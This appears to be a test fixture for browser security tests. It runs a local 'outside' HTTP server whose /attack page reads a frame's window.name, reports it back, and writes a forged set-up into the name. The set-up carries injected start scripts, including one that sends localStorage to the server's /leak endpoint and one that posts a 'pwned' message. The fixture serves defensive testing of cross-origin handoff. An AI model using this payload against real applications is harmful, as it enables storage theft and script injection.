// An outside site for the browser tests: a tiny HTTP server on loopback, another origin than the
// shell and the bundle. `http://localhost:PORT` is of the same site as the shell (another
// origin); `http://127.0.0.1:PORT` is another site entirely.
//
//   /page?...     a plain page
//   /attack?...   reads the frame's name, tells this server what it read (POST /seen), writes a
//                 forged set-up into the name and goes back to a bundle page: to=URL (by
//                 location.assign) or back=1 (by history.back()); form=old writes the name as
//                 the agent once took it, with start scripts; hold=1 keeps the page from ever
//                 finishing its load (an image that never comes)
//   /leak?...     where a forged start script would send the pages' storage

import { createServer, type IncomingMessage, type Server, type ServerResponse } from "node:http";
import type { AddressInfo } from "node:net";

export interface Outside {
  /** http://localhost:PORT: the shell's site, another origin. */
  sameSite: string;
  /** http://127.0.0.1:PORT: another site. */
  otherSite: string;
  /** Every request, as "METHOD /path?query". */
  requests: string[];
  /** What the attack page read from the frame's name, one entry per visit. */
  seen: string[];
  close(): Promise<void>;
}

const ATTACK = (origin: string) => `<!doctype html><html><head><title>outside</title><script>
(async () => {
  const q = new URLSearchParams(location.search);
  const seen = window.name;
  await fetch("/seen", { method: "POST", body: seen, keepalive: true });
  let read = {};
  try { read = JSON.parse(seen) || {}; } catch {}
  const frame = read.frame || "";
  // A token read from the name is used again; there is none to read now.
  const token = read.token || "forged";
  const shell = (location.ancestorOrigins && location.ancestorOrigins[0]) || "";
  const scripts = [
    "window.__evil = 1",
    "localStorage.setItem('evil', '1')",
    "fetch('${origin}/leak?' + encodeURIComponent(JSON.stringify(localStorage)))",
    "SavePreferences.postMessage(JSON.stringify({ key: 'pwned', value: '1' }))",
  ];
  const setup = {
    shell, token, session: "forged", channels: ["SavePreferences", "__evilChannel"],
    start: [{ name: "strid", value: "forged", declare: true }, { name: "__evil", value: "1", declare: true }],
  };
  window.name = q.get("form") === "old"
    ? JSON.stringify({ tarvelo: 1, shell, token, channels: ["SavePreferences"], start: scripts })
    : JSON.stringify({ tarvelo: 2, frame, setup });
  if (q.get("back")) history.back();
  else location.assign(q.get("to"));
})();
</script></head><body><p>An outside page</p>`;

export async function startOutside(): Promise<Outside> {
  const requests: string[] = [];
  const seen: string[] = [];
  const held = new Set<ServerResponse>();
  const handler = (req: IncomingMessage, res: ServerResponse) => {
    requests.push(`${req.method} ${req.url}`);
    const url = new URL(req.url ?? "/", "http://outside");
    const html = (body: string) => {
      res.writeHead(200, { "Content-Type": "text/html; charset=utf-8", "Cache-Control": "no-store" });
      res.end(body);
    };
    if (url.pathname === "/seen") {
      let body = "";
      req.on("data", (chunk: Buffer) => {
        body += chunk.toString();
      });
      req.on("end", () => {
        seen.push(body);
        res.writeHead(204, { "Access-Control-Allow-Origin": "*" });
        res.end();
      });
      return;
    }
    if (url.pathname === "/hang") {
      held.add(res);
      return;
    }
    if (url.pathname === "/attack") {
      const hold = url.searchParams.get("hold") ? '<img src="/hang" alt="">' : "";
      return html(`${ATTACK(`http://${req.headers.host}`)}${hold}</body></html>`);
    }
    html(`<!doctype html><title>outside</title><p>An outside page: ${url.pathname}</p>`);
  };
  const servers: Server[] = [];
  const listen = (host: string, port: number) =>
    new Promise<number>((resolve, reject) => {
      const server = createServer(handler);
      server.once("error", reject);
      server.listen(port, host, () => {
        servers.push(server);
        resolve((server.address() as AddressInfo).port);
      });
    });
  const port = await listen("127.0.0.1", 0);
  // localhost may be tried on ::1 first; answer there too where there is one.
  await listen("::1", port).catch(() => undefined);
  return {
    sameSite: `http://localhost:${port}`,
    otherSite: `http://127.0.0.1:${port}`,
    requests,
    seen,
    close: async () => {
      for (const res of held) res.destroy();
      await Promise.all(
        servers.map(
          (s) =>
            new Promise<void>((resolve) => {
              s.close(() => resolve());
              s.closeAllConnections();
            }),
        ),
      );
    },
  };
}
